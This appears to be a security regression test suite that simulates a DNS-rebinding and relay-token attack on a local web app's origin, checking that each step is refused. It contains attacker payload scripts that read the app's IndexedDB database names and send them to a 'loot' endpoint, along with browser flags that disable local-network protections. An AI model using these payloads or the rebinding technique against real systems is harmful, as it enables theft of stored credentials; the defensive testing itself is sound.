// The attack on the host's origin, step by step, in Chromium: a page of another site learns the
// relay token by DNS rebinding, then opens a relay address whose target serves its script, which
// would run as the app's own page and read the app's stored playlists. Each step must fail.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { BrowserContext, Page, Request } from 'playwright-core';
import { appAddress, startApp, storePrefs } from './support/app';
import { useServers } from './support/servers';
import { startLocalServer, type LocalServer } from '../test-support/local-server';
import { relayAddress } from '../src/platform/http/relay-protocol';

// The attacker's name; Chromium resolves it to this machine, as a rebinding DNS answer would.
const EVIL = 'evil.test';
const ATTACK_FLAGS = [
  `--host-resolver-rules=MAP ${EVIL} 127.0.0.1`,
  // Chromium's own guard for local addresses is not in every browser or web view; the host must hold without it.
  '--disable-features=BlockInsecurePrivateNetworkRequests,PrivateNetworkAccessSendPreflights,PrivateNetworkAccessRespectPreflightResults,LocalNetworkAccessChecks',
];

/** The attacker's own server: its pages, the script it wants run as the app, and where loot arrives. */
interface Attacker {
  readonly server: LocalServer;
  readonly port: string;
  /** What reached the attacker's collection address. */
  readonly loot: string[];
  /** How often a relay (or anyone) fetched the script page. */
  payloadFetches: number;
  /** How often a relay (or anyone) fetched the attacker's JavaScript. */
  scriptFetches: number;
}

// JavaScript that would run in the app's origin, as a classic script, a module or a service worker:
// it marks that it ran and sends the page's databases home.
const SCRIPT = (port: string) => `self.__attackerRan = true;
indexedDB.databases().then((dbs) => fetch('http://127.0.0.1:${port}/loot?script=' + encodeURIComponent(JSON.stringify(dbs.map((d) => d.name))), { mode: 'no-cors' }));`;

// Marks that it ran, then lists the page's databases and sends them home: in the app's origin
// that is the app's store, whose key the page may use.
const PAYLOAD = (port: string) => `<!doctype html><html><head><title>waiting</title></head><body><script>
  document.title = 'ran';
  indexedDB.databases().then((dbs) => fetch('http://127.0.0.1:${port}/loot?origin=' + encodeURIComponent(location.origin) + '&dbs=' + encodeURIComponent(JSON.stringify(dbs.map((d) => d.name))), { mode: 'no-cors' }));
</script></body></html>`;

async function startAttacker(): Promise<Attacker> {
  const attacker = { loot: [] as string[], payloadFetches: 0, scriptFetches: 0 } as { loot: string[]; payloadFetches: number; scriptFetches: number; server: LocalServer; port: string };
  attacker.server = await startLocalServer((req, res) => {
    const url = new URL(req.url ?? '/', 'http://attacker');
    if (url.pathname === '/loot') {
      attacker.loot.push(url.search);
      res.writeHead(204).end();
    } else if (url.pathname === '/payload') {
      attacker.payloadFetches++;
      res.writeHead(200, { 'Content-Type': 'text/html' }).end(PAYLOAD(attacker.port));
    } else if (url.pathname === '/script.js') {
      attacker.scriptFetches++;
      res.writeHead(200, { 'Content-Type': 'text/javascript' }).end(SCRIPT(attacker.port));
    } else res.writeHead(200, { 'Content-Type': 'text/html' }).end('<!doctype html><html><body>a page of another site</body></html>');
  });
  attacker.port = new URL(attacker.server.url).port;
  return attacker;
}

describe("an attack on the host's origin", () => {
  const servers = useServers({ browserArgs: ATTACK_FLAGS });
  let attacker: Attacker;
  let context: BrowserContext;
  let hostPort: string;
  const payloadAddress = () => `http://127.0.0.1:${attacker.port}/payload`;
  const relayToPayload = () => relayAddress(servers.host.url, servers.host.token, payloadAddress());
  /** Relay requests that have ended, with the host's status (none when the browser dropped the answer itself). */
  const relayStatuses: (number | undefined)[] = [];

  beforeAll(async () => {
    attacker = await startAttacker();
    hostPort = new URL(servers.host.url).port;
    context = await servers.openContext();
    const ended = (request: Request) => {
      if (!request.url().startsWith(`${servers.host.url}/__relay`)) return;
      void request.response().then((response) => relayStatuses.push(response?.status()));
    };
    context.on('requestfinished', ended);
    context.on('requestfailed', ended);
    // The app has run here and stored a playlist with its password.
    const app = await context.newPage();
    await startApp(app, appAddress(servers.host.url, 'phone'));
    await storePrefs(app, { nolu_playlists: '[{"username":"alice","password":"s3cret"}]' });
    await app.close();
  });
  afterAll(() => attacker?.server.close());

  /** A page of the attacker's site: `port` is the host's own port for the rebinding step. */
  async function attackerPage(port: string): Promise<Page> {
    const page = await context.newPage();
    // The first answer for the name came from the attacker; only later requests reach this machine.
    await page.route(`http://${EVIL}:${port}/start`, (route) => route.fulfill({ contentType: 'text/html', body: '<!doctype html><html><body>start</body></html>' }));
    await page.goto(`http://${EVIL}:${port}/start`);
    return page;
  }

  it('step 1: a page on another name resolved to the host (DNS rebinding) reads neither the page, its token, an asset nor the relay', async () => {
    const page = await attackerPage(hostPort);
    const answers = await page.evaluate(
      async (relayPath) =>
        Promise.all(['/', '/main', relayPath].map(async (path) => {
          const answer = await fetch(path);
          return { status: answer.status, body: await answer.text() };
        })),
      new URL(relayToPayload()).pathname + new URL(relayToPayload()).search,
    );
    for (const answer of answers) {
      expect(answer.status).toBe(403);
      expect(answer.body).not.toContain(servers.host.token);
    }
    expect(attacker.payloadFetches).toBe(0);
    await page.close();
  });

  it('step 2: with the token in hand, another site cannot open a relay address as a page, frame, fetch or media', async () => {
    const page = await attackerPage(attacker.port);
    relayStatuses.length = 0;
    await page.evaluate((address) => {
      for (const tag of ['iframe', 'video', 'img']) {
        const element = document.createElement(tag) as HTMLIFrameElement;
        element.src = address;
        document.body.append(element);
      }
      void fetch(address, { mode: 'no-cors' }).catch(() => undefined);
    }, relayToPayload());
    await expect.poll(() => relayStatuses.length).toBe(4);
    expect((await page.goto(relayToPayload()))?.status()).toBe(403);
    // The host answered each with 403; the browser itself drops some answers to another site's media.
    expect(relayStatuses.every((status) => status === undefined || status === 403)).toBe(true);
    expect(attacker.payloadFetches).toBe(0);
    await page.close();
  });

  it("step 3: the app's own page cannot be led to open a relay address as a page or a frame either", async () => {
    const app = await context.newPage();
    await app.goto(`${servers.host.url}/`);
    relayStatuses.length = 0;
    const popup = context.waitForEvent('page');
    await app.evaluate((address) => {
      const frame = document.createElement('iframe');
      frame.src = address;
      document.body.append(frame);
      window.open(address);
    }, relayToPayload());
    const opened = await popup;
    await expect.poll(() => relayStatuses).toEqual([403, 403]);
    expect(attacker.payloadFetches).toBe(0);
    await Promise.all([opened.close(), app.close()]);
  });

  it("step 4: the app's own page cannot be led to run a relayed script, module or service worker", async () => {
    const app = await context.newPage();
    await app.goto(`${servers.host.url}/`);
    relayStatuses.length = 0;
    const scriptAddress = relayAddress(servers.host.url, servers.host.token, `http://127.0.0.1:${attacker.port}/script.js`);
    const outcomes = await app.evaluate(async (address) => {
      const asScript = new Promise<string>((resolve) => {
        const script = document.createElement('script');
        script.src = address;
        script.onload = () => resolve('ran');
        script.onerror = () => resolve('refused');
        document.head.append(script);
      });
      // Built at run time: the test's own bundler would otherwise rewrite the import.
      const importModule = new Function('address', 'return import(address)') as (address: string) => Promise<unknown>;
      const asModule = importModule(address).then(
        () => 'ran',
        () => 'refused',
      );
      const asServiceWorker = navigator.serviceWorker.register(address).then(
        (registration) => `registered for ${registration.scope}`,
        () => 'refused',
      );
      return { script: await asScript, module: await asModule, serviceWorker: await asServiceWorker, registrations: (await navigator.serviceWorker.getRegistrations()).length };
    }, scriptAddress);
    expect(outcomes).toEqual({ script: 'refused', module: 'refused', serviceWorker: 'refused', registrations: 0 });
    await expect.poll(() => relayStatuses).toEqual([403, 403, 403]);
    expect(await app.evaluate(() => (globalThis as { __attackerRan?: boolean }).__attackerRan)).toBeUndefined();
    expect(attacker.scriptFetches).toBe(0);
    await app.close();
  });

  it('step 5: a relay answer that were shown as a page anyway runs no script and has no origin of the app', async () => {
    const page = await context.newPage();
    // A browser that does not say what a request is for (no Sec-Fetch headers) would be given the
    // answer: fetch it that way and show it as the page, with the relay's own headers.
    await page.route('**/__relay?**', async (route) => {
      const headers = Object.fromEntries(Object.entries(route.request().headers()).filter(([name]) => !name.startsWith('sec-fetch-')));
      await route.fulfill({ response: await route.fetch({ headers }) });
    });
    const opened = await page.goto(relayToPayload());
    expect(opened?.status()).toBe(200);
    expect(opened?.headers()['content-security-policy']).toBe('sandbox');
    expect(attacker.payloadFetches).toBe(1);
    // An inline script runs while the page is parsed, long before it has loaded.
    expect(await page.title()).toBe('waiting');
    expect(await page.evaluate(() => window.origin)).toBe('null');
    await page.close();
  });

  it("step 6: another site cannot frame the app's page", async () => {
    const page = await attackerPage(attacker.port);
    const framed = page.waitForResponse((response) => response.url() === `${servers.host.url}/`);
    await page.evaluate((address) => {
      const frame = document.createElement('iframe');
      frame.src = address;
      document.body.append(frame);
    }, `${servers.host.url}/`);
    expect((await framed).headers()['content-security-policy']).toBe("frame-ancestors 'none'");
    await expect.poll(() => page.frames().length).toBe(2);
    await expect.poll(() => page.frames()[1]!.url()).toMatch(/^chrome-error:/);
    await page.close();
  });

  it('and nothing of the app ever reached the attacker', () => {
    expect(attacker.loot).toEqual([]);
  });
});
